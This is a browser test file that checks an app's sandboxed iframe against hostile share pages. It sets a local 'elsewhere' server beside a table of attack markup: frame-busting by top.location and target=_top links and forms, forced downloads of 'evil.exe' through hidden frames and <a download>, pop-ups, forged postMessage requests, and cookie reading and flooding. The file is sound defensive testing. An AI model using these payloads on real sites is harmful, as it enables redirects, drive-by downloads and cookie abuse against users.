/**
 * Hostile share pages, served through the demo share proxy like any other: each tries to get out of
 * its frame (move the app's tab, reach the app's storage or document, start a download the app did
 * not check, open a pop-up) and fails; the ordinary journey still works on the same page.
 */
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { readFileSync } from 'node:fs';

import type { Download } from 'playwright-core';

import type { DemoRoutes } from '../server/app';
import { CATALOGUE } from '../server/catalogue';
import { demoRoutes } from '../server/routes';
import { demoFileBytes } from '../server/share_site';
import { messageTextLimit, shareFrameSandbox } from '../src/service/share_wall';
import { LOADING_HINT, openHome, sealedPage, submit } from './fault_kit';
import { expect, test } from './fixtures';

/** The share whose file the hostile pages offer, as the real download control. */
const share = CATALOGUE.find((s) => s.allName === '青禾 - Open Windows.flac.mp3')!;
const savedName = '青禾 - Open Windows.mp3';

/** Another origin, neither the app's nor the share proxy's: where the attacks want to go. */
let elsewhere = '';
const elsewhereRequests: string[] = [];
let elsewhereServer: Server;

/** What an attack page of another origin sends: a landing page, a file, a page that posts. */
function startElsewhere(): Promise<void> {
  elsewhereServer = createServer((request, response) => {
    const path = new URL(request.url ?? '/', 'http://x').pathname;
    elsewhereRequests.push(path);
    if (path === '/evil.exe') {
      response.writeHead(200, {
        'content-type': 'application/octet-stream',
        'content-disposition': 'attachment; filename="evil.exe"',
      });
      response.end('MZ not a program');
      return;
    }
    const body =
      path === '/poster'
        ? `<p>posting</p><script>parent.postMessage({ type: 'navigate', url: ${JSON.stringify(
            new URL(request.url ?? '', 'http://x').searchParams.get('to'),
          )} }, '*');</script>`
        : '<p>landed</p>';
    response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
    response.end(`<!doctype html><title>elsewhere</title>${body}`);
  });
  return new Promise((resolve) =>
    elsewhereServer.listen(0, '127.0.0.1', () => {
      elsewhere = `http://127.0.0.1:${(elsewhereServer.address() as AddressInfo).port}`;
      resolve();
    }),
  );
}

interface Attack {
  /** The search keyword that finds this page, and its id. */
  id: string;
  label: string;
  /** The page's attack, given the download address of the real control. */
  markup: (download: string) => string;
  /** Tapped in the page to set the attack off, where it needs a user's tap. */
  tap?: string;
  /** What the page writes into #outcome once it has tried; else the request that shows it tried. */
  outcome?: RegExp;
  reaches?: string;
  /** A request of the attack that must never be made. */
  never?: string;
  /** The address the page follows in its own place instead, inside its frame, as the app answered. */
  inFrame?: string;
  /** How the page is left: with its download control, or by the back control. */
  then: 'download' | 'back';
}

const note = (text: string) => `document.getElementById('outcome').textContent = ${text}`;
const tryTo = (code: string) =>
  `<script>addEventListener('load', function () { try { ${code}; ${note("'done'")}; } catch (e) { ${note('e.name')}; } });</script>`;

const ATTACKS: Attack[] = [
  {
    id: 'top-by-script',
    label: 'moves the app tab by top.location',
    markup: () => tryTo(`top.location = '${elsewhere}/landing'`),
    outcome: /SecurityError|done/,
    then: 'download',
  },
  {
    id: 'top-by-link',
    label: 'moves the app tab by a link with target="_top"',
    markup: () => `<a id="attack" target="_top" href="${elsewhere}/landing">看看这个</a>`,
    tap: '#attack',
    inFrame: '/landing',
    then: 'back',
  },
  {
    id: 'top-by-form',
    label: 'moves the app tab by a form with target="_top"',
    markup: () =>
      `<form target="_top" method="post" action="${elsewhere}/landing"><input name="q" value="x"><button id="attack">提交</button></form>`,
    tap: '#attack',
    then: 'download',
  },
  {
    id: 'parent-storage',
    label: "writes the app's storage through parent.localStorage",
    markup: () => tryTo("parent.localStorage.setItem('wall', 'broken')"),
    outcome: /SecurityError/,
    then: 'back',
  },
  {
    id: 'parent-title',
    label: "rewrites the app's document through parent.document.title",
    markup: () => tryTo("parent.document.title = 'broken'"),
    outcome: /SecurityError/,
    then: 'download',
  },
  {
    id: 'nested-frame-download',
    label: 'downloads by a script navigation inside a nested frame',
    markup: () =>
      `<iframe srcdoc="<script>location.href = '${elsewhere}/evil.exe';</script>" style="width:10px;height:10px"></iframe>`,
    reaches: '/evil.exe',
    then: 'download',
  },
  {
    id: 'link-download',
    label: 'downloads by <a download>',
    markup: () => `<a id="attack" download="evil.exe" href="${elsewhere}/evil.exe">免费资源</a>`,
    tap: '#attack',
    never: '/evil.exe',
    then: 'back',
  },
  {
    id: 'link-download-page',
    label: 'loads a page by <a download>, which is a download request, not a page to follow',
    markup: () => `<a id="attack" download href="${elsewhere}/page">资源页</a>`,
    tap: '#attack',
    never: '/page',
    then: 'download',
  },
  {
    id: 'huge-message',
    label: 'asks for a download with a message of a megabyte',
    markup: (download) =>
      `<script>addEventListener('load', function () { parent.postMessage({ type: 'navigate', url: '${download}?' + 'x'.repeat(1 << 20) }, '*'); ${note("'posted'")}; });</script>`,
    outcome: /posted/,
    then: 'download',
  },
  {
    id: 'hidden-frame-download',
    label: 'downloads by a hidden frame of another origin',
    markup: () => `<iframe style="display:none" src="${elsewhere}/evil.exe"></iframe>`,
    reaches: '/evil.exe',
    then: 'download',
  },
  {
    id: 'pop-up',
    label: 'opens a pop-up with window.open',
    markup: () =>
      `<button id="attack" onclick="${note(`window.open('${elsewhere}/landing') === null ? 'null' : 'opened'`).replace(/"/g, '&quot;')}">领取</button>`,
    tap: '#attack',
    inFrame: '/landing',
    then: 'back',
  },
  {
    id: 'nested-frame-message',
    label: 'asks for a download from a nested frame, which is not the frame the app made',
    markup: (download) =>
      `<iframe srcdoc="<script>top.postMessage({ type: 'navigate', url: '${download}' }, '*'); parent.document.getElementById('outcome').textContent = 'posted';</script>"></iframe>`,
    outcome: /posted/,
    then: 'back',
  },
  {
    id: 'other-origin-message',
    label: 'asks for a download from a page of another origin loaded into the frame',
    markup: (download) =>
      `<a id="attack" href="${elsewhere}/poster?to=${encodeURIComponent(download)}">下一页</a>`,
    tap: '#attack',
    reaches: '/poster',
    then: 'back',
  },
];

/** Size of each cookie the flooding page sets: what a browser keeps of one at most, about 4 KB. */
const COOKIE_BYTES = 4000;
const FLOOD = 60;

/**
 * Reads the cookies it can see, then fills its cookie jar for a day: with the app's jar, every
 * request to the app would carry them all and be refused as too large.
 */
const cookieFlood: Attack = {
  id: 'cookie-flood',
  label: "reads the app's cookies and floods its own",
  // each cookie in every form: as a page of the app's site keeps it, and as a frame of another site may
  markup: () =>
    `<script>addEventListener('load', function () { var seen = document.cookie; ` +
    `['', '; SameSite=None; Secure', '; SameSite=None; Secure; Partitioned'].forEach(function (attributes, form) { ` +
    `for (var i = 0; i < ${FLOOD}; i++) document.cookie = 'flood' + form + '-' + i + '=' + 'x'.repeat(${COOKIE_BYTES}) + '; max-age=86400; path=/' + attributes; }); ` +
    `${note("'read: ' + seen + ' set'")}; });</script>`,
  then: 'back',
};

/** A share page as the share site might send it, with the real download control and one attack. */
function hostilePage(attack: Attack, download: string): string {
  return `<!doctype html>
<html lang="zh-CN"><head><meta charset="utf-8"><title>${share.allName}</title></head>
<body>
<div class="md">打开客户端，高速下载</div>
<p class="name">${share.allName}</p>
<output id="outcome"></output>
${attack.markup(download)}
<a id="submit" href="${download}">普通下载</a>
</body></html>`;
}

/** The cookies the share site got with each hostile page, through the proxy. */
const shareSiteCookies: string[] = [];

/** The hostile pages on the share site, and a search result for each, sealed like the service's. */
const hostileShares: DemoRoutes = (hono) => {
  hono.get('/api/disk', async (c, next) => {
    const attack = [...ATTACKS, cookieFlood].find((a) => a.id === c.req.query('name'));
    if (!attack) return next();
    const host = c.req.header('host') ?? '';
    const content = [
      { allName: share.allName, fileSize: share.fileSize, url: `http://www.${host}/s/${attack.id}` },
    ];
    return c.body(sealedPage(content), 200, { 'content-type': 'application/json' });
  });
  hono.get('/tp/s/:id', async (c, next) => {
    const attack = [...ATTACKS, cookieFlood].find((a) => a.id === c.req.param('id'));
    if (!attack) return next();
    shareSiteCookies.push(c.req.header('cookie') ?? '');
    return c.html(hostilePage(attack, `${new URL(c.req.url).origin}/files/a/${share.id}`));
  });
};

test.use({ demoServerOptions: { routes: [hostileShares, ...demoRoutes] } });

test.describe('a hostile share page stays inside its frame', () => {
  test.beforeAll(startElsewhere);
  test.afterAll(() => new Promise<void>((done) => elsewhereServer.close(() => done())));
  test.beforeEach(() => {
    elsewhereRequests.length = 0;
  });

  for (const attack of ATTACKS) {
    test(`a page that ${attack.label} fails; then ${attack.then === 'download' ? 'the download control still hands the file over' : 'back closes the page'}`, async ({
      app,
    }) => {
      const page = app.page;
      const downloads: Download[] = [];
      page.on('download', (download) => downloads.push(download));
      const lines: string[] = [];
      page.on('console', (message) => lines.push(message.text()));
      await openHome(page, app.baseUrl);
      await submit(page, attack.id);
      await page.getByTestId('search-result-0').click();
      await page.waitForURL(/\/download\?/);
      const appAddress = page.url();
      const appTitle = await page.title();

      // the page comes from the share proxy, in a sandboxed frame, and was cleaned by its own origin
      const element = page.locator('[data-testid="download-web-view"] iframe');
      expect(await element.getAttribute('sandbox')).toBe(shareFrameSandbox);
      expect(new URL((await element.getAttribute('src')) ?? '').origin).toBe(app.server.shareUrl);
      const frame = page.frameLocator('[data-testid="download-web-view"] iframe');
      await expect(frame.locator('#submit')).toHaveText('下载');
      await expect(page.getByText(LOADING_HINT, { exact: true })).toBeHidden();

      if (attack.tap) await frame.locator(attack.tap).click();
      if (attack.outcome) await expect(frame.locator('#outcome')).toHaveText(attack.outcome);
      if (attack.reaches) await expect.poll(() => elsewhereRequests).toContain(attack.reaches);
      if (attack.inFrame) {
        const inFrame = `${elsewhere}${attack.inFrame}`;
        await expect.poll(() => page.frames().map((f) => f.url())).toContain(inFrame);
      }
      // what would follow a successful attack has had time to show
      await page.waitForTimeout(1000);

      expect(page.url()).toBe(appAddress);
      expect(await page.title()).toBe(appTitle);
      expect(await page.evaluate(() => localStorage.getItem('wall'))).toBeNull();
      expect(app.context.pages()).toHaveLength(1);
      if (!attack.inFrame) expect(elsewhereRequests).not.toContain('/landing');
      if (attack.never) expect(elsewhereRequests).not.toContain(attack.never);
      expect(downloads).toEqual([]);
      // nothing the page sent was too large for the app to drop unread
      expect(lines.filter((line) => line.length > messageTextLimit)).toEqual([]);
      await expect(page.getByTestId('download-page')).toBeVisible();

      if (attack.then === 'back') {
        await page.getByRole('button', { name: '返回' }).click();
      } else {
        await frame.locator('#submit').click();
        await expect(page.getByText('开始下载', { exact: true }).first()).toBeVisible();
        await expect.poll(() => downloads.length).toBe(1);
        expect(downloads[0].suggestedFilename()).toBe(savedName);
        const saved = readFileSync(await downloads[0].path());
        expect(saved.equals(Buffer.from(demoFileBytes(share.id)))).toBe(true);
      }
      await page.waitForURL((url) => url.pathname === '/home');
      await expect(page.getByTestId('download-page')).not.toBeAttached();
      await page.waitForTimeout(300);
      // once, and never what the page chose
      expect(downloads.map((d) => d.suggestedFilename())).toEqual(attack.then === 'back' ? [] : [savedName]);
    });
  }
});

test.describe('a share page keeps to its own cookies', () => {
  test("it cannot read the app's cookie, and after it floods its jar the app still opens and searches", async ({
    app,
  }) => {
    const page = app.page;
    await openHome(page, app.baseUrl);
    // a cookie of the app's own page, as any page of the app's site could set
    await page.evaluate(() => {
      document.cookie = 'appSession=kept-from-share-pages; max-age=86400; path=/';
    });
    await submit(page, cookieFlood.id);
    await page.getByTestId('search-result-0').click();
    const frame = page.frameLocator('[data-testid="download-web-view"] iframe');
    await expect(frame.locator('#submit')).toHaveText('下载');
    await expect(frame.locator('#outcome')).toHaveText(/ set$/);
    expect(await frame.locator('#outcome').textContent()).not.toContain('appSession');
    expect(shareSiteCookies.filter((cookies) => cookies.includes('appSession'))).toEqual([]);

    // what of the flood a browser keeps lands in the share origin's jar, none of it in the app's
    // (Chromium keeps a frame's cookies of another site only partitioned, and at most 10 KiB of them)
    const flooded = await app.context.cookies(app.server.shareUrl);
    expect(flooded.filter((cookie) => cookie.name.startsWith('flood')).length).toBeGreaterThan(0);
    expect((await app.context.cookies(app.baseUrl)).map((cookie) => cookie.name)).toEqual(['appSession']);

    await page.getByRole('button', { name: '返回' }).click();
    await page.waitForURL((url) => url.pathname === '/home');
    // a later start of the app, with the share pages' cookies still there for a day
    const answers: number[] = [];
    page.on('response', (response) => {
      if (response.url().startsWith(app.baseUrl)) answers.push(response.status());
    });
    await openHome(page, app.baseUrl);
    await submit(page, 'abc');
    await expect(page.getByTestId('search-result-0')).toBeVisible();
    expect(answers.filter((status) => status >= 400)).toEqual([]);
    expect(await page.evaluate(() => document.cookie)).toBe('appSession=kept-from-share-pages');
  });
});
